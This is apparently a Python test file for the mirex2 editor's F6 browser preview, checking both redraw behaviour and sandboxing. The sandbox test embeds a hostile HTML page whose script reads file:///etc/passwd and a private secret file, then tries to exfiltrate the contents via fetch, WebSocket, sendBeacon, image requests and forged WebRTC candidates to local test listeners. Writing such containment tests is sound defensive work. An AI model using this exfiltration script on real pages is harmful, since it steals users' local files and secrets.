"""mirex2's preview as a user meets it (F6): the first preview leaves the main window drawn while the
browser starts (its menus and tool bars never turn black, the window is not made again), and a saved
page that tries every way out shows its own picture yet reaches none of the listeners the test runs on
127.0.0.1 (TCP and UDP) and reads no file by script."""
import os
import pwd
import socket
import sys
import threading

sys.path.insert(0, os.path.dirname(__file__))
from desktop import DesktopError, DesktopSession, run  # noqa: E402

MAIN = r"^Mirex "

RED_PICTURE = ('<svg xmlns="http://www.w3.org/2000/svg" width="300" height="200">'
               '<rect width="300" height="200" fill="#ff0000"/></svg>')


def start_with(s, path):
    conf = os.path.join(s.env["XDG_CONFIG_HOME"], "mirex2")
    os.makedirs(conf, exist_ok=True)
    with open(os.path.join(conf, "mirex2_%s.ini" % pwd.getpwuid(os.geteuid()).pw_name), "w") as f:
        f.write("[Main]\nLeft=40\nTop=40\nWidth=1000\nHeight=700\n[Shell]\nShellVisible=0\n")
    p = s.start_mirex2(path)
    win = s.wait_window(MAIN + r".*" + os.path.basename(path).replace(".", r"\."), timeout=40, proc=p)
    s.focus(win, "mirex2's main window")
    s.wait_active(MAIN)
    s.wait_still(win, "mirex2 to finish loading the document")
    return p, win


def share(pic, x0, y0, w, h, test):
    hits = total = 0
    for y in range(y0, min(y0 + h, pic.height), 3):
        for x in range(x0, min(x0 + w, pic.width), 3):
            total += 1
            hits += 1 if test(pic.at(x, y)) else 0
    return hits / total if total else 0.0


def is_red(c):
    return c[0] > 200 and c[1] < 60 and c[2] < 60


def is_green(c):
    return c[1] > 200 and c[0] < 60 and c[2] < 60


def is_black(c):
    return c[0] < 24 and c[1] < 24 and c[2] < 24


def test_first_preview_keeps_the_window_drawn():
    with DesktopSession() as s:
        path = s.write_file("a.html", '<html><body><img src="red.svg"></body></html>')
        s.write_file("red.svg", RED_PICTURE)
        p, win = start_with(s, path)
        ox, oy = s.origin(win)
        x, y, w, h = s.geometry(win)
        s.key("F6")
        frames = []

        def shown():
            pic = s.pixels()
            # The menu bar and the tool bars: the top rows of the window's client area.
            frames.append(share(pic, ox, oy, w, 100, is_black))
            return share(pic, ox, oy + 100, w, h - 100, is_red) > 0.02

        s.wait_until(shown, "the preview to show the page's picture", timeout=60, interval=0.05)
        s.screenshot(os.path.join(s.root, "mirex2-first-preview.png"))
        black = [f for f in frames if f > 0.3]
        if black:
            raise DesktopError("the window's menus and tool bars were black in %d of %d pictures taken while "
                               "the preview started" % (len(black), len(frames)))
        if s.windows(MAIN) != [win]:
            raise DesktopError("the main window was made again: %s, was %s" % (s.windows(MAIN), win))
        s.key("alt+F4")
        s.wait_exit(p, timeout=20)


class Listeners:
    """A TCP and a UDP socket on 127.0.0.1 that note every connection, byte and datagram."""

    def __init__(self):
        self.tcp = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
        self.tcp.bind(("127.0.0.1", 0))
        self.tcp.listen(16)
        self.udp = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        self.udp.bind(("127.0.0.1", 0))
        self.seen = []
        for target in (self._accept, self._datagrams):
            threading.Thread(target=target, daemon=True).start()

    def _accept(self):
        while True:
            try:
                conn, _ = self.tcp.accept()
            except OSError:
                return
            self.seen.append("connection")
            conn.settimeout(2)
            try:
                self.seen.append(conn.recv(4096))
                conn.sendall(b"HTTP/1.0 200 OK\r\nContent-Length: 0\r\n\r\n")
            except OSError:
                pass
            conn.close()

    def _datagrams(self):
        while True:
            try:
                self.seen.append(self.udp.recv(4096))
            except OSError:
                return

    def close(self):
        self.tcp.close()
        self.udp.close()


HOSTILE = """<!DOCTYPE html><html><head><meta charset="utf-8"><title>strona</title></head><body>
<img id="own" src="red.svg"><div id="done" style="display:none;width:300px;height:100px;background:#00ff00"></div>
<script>
const T = 'http://127.0.0.1:TCPPORT/', W = 'ws://127.0.0.1:TCPPORT/';
const tries = [];
function attempt(p) { tries.push(Promise.resolve().then(p).then(() => {}, () => {})); }
function read(url) { return fetch(url).then(r => r.text()); }
function send(data) {
  attempt(() => fetch(T + 'f?d=' + encodeURIComponent(data), {mode: 'no-cors'}));
  attempt(() => new Promise((ok, no) => { const w = new WebSocket(W); w.onopen = () => { w.send(data); ok(); };
                                          w.onerror = no; }));
  try { navigator.sendBeacon(T + 'b', data); } catch (e) {}
  const i = new Image(); i.src = T + 'i?d=' + encodeURIComponent(data);
}
attempt(() => read('file:///etc/passwd').then(send));
attempt(() => read('../private/secret.txt').then(send));
attempt(() => new Promise(ok => { const x = new XMLHttpRequest(); x.onload = () => { send(x.responseText); ok(); };
                                  x.onerror = ok; x.open('GET', 'file:///etc/passwd'); x.send(); }));
send('hello');
attempt(() => {
  const f = document.createElement('iframe'); document.body.appendChild(f);
  const Peer = f.contentWindow.RTCPeerConnection || window.RTCPeerConnection;
  if (!Peer) return;
  const pc = new Peer({iceServers: []}); pc.createDataChannel('out');
  return pc.createOffer().then(o => pc.setLocalDescription(o)).then(() => {
    const mid = (/a=mid:(\\S+)/.exec(pc.localDescription.sdp) || [0, '0'])[1];
    const fp = Array.from({length: 32}, () => 'AB').join(':');
    const sdp = ['v=0', 'o=- 1 2 IN IP4 127.0.0.1', 's=-', 't=0 0', 'a=group:BUNDLE ' + mid,
      'm=application 9 UDP/DTLS/SCTP webrtc-datachannel', 'c=IN IP4 0.0.0.0', 'a=ice-ufrag:abcd',
      'a=ice-pwd:abcdefghijklmnopqrstuvwx', 'a=fingerprint:sha-256 ' + fp, 'a=setup:active', 'a=mid:' + mid,
      'a=sctp-port:5000', ''].join('\\r\\n');
    return pc.setRemoteDescription({type: 'answer', sdp: sdp}).then(() => Promise.all([
      pc.addIceCandidate({candidate: 'candidate:1 1 udp 2122260223 127.0.0.1 UDPPORT typ host', sdpMid: mid,
                          sdpMLineIndex: 0}),
      pc.addIceCandidate({candidate: 'candidate:2 1 tcp 1518280447 127.0.0.1 TCPPORT typ host tcptype passive',
                          sdpMid: mid, sdpMLineIndex: 0})]))
      .then(() => new Promise(ok => { const g = () => { if (pc.iceGatheringState === 'complete') ok(); };
                                      pc.onicegatheringstatechange = g; g(); }));
  });
});
Promise.all(tries).then(() => { document.getElementById('done').style.display = 'block'; });
</script></body></html>"""


def test_saved_page_sends_nothing_out():
    with DesktopSession() as s:
        listeners = Listeners()
        try:
            site = os.path.join(s.env["HOME"], "site")
            private = os.path.join(s.env["HOME"], "private")
            os.makedirs(site)
            os.makedirs(private)
            with open(os.path.join(private, "secret.txt"), "w") as f:
                f.write("sibling secret")
            with open(os.path.join(site, "red.svg"), "w") as f:
                f.write(RED_PICTURE)
            page = os.path.join(site, "page.html")
            with open(page, "w") as f:
                f.write(HOSTILE.replace("TCPPORT", str(listeners.tcp.getsockname()[1]))
                        .replace("UDPPORT", str(listeners.udp.getsockname()[1])))
            p, win = start_with(s, page)
            s.key("F6")
            # The page's own picture shows, then its mark that every try has ended.
            s.wait_until(lambda: share(s.pixels(), 0, 0, s.width, s.height, is_red) > 0.02,
                         "the page's own picture in the preview", timeout=60, interval=0.2)
            s.wait_until(lambda: share(s.pixels(), 0, 0, s.width, s.height, is_green) > 0.01,
                         "the page to end its tries", timeout=90, interval=0.2)
            s.screenshot(os.path.join(s.root, "mirex2-preview-hostile-page.png"))
            if listeners.seen:
                raise DesktopError("the page reached the listeners: %r" % [x[:80] for x in listeners.seen[:6]])
            s.key("alt+F4")
            s.wait_exit(p, timeout=20)
        finally:
            listeners.close()


if __name__ == "__main__":
    run([test_first_preview_keeps_the_window_drawn, test_saved_page_sends_nothing_out])
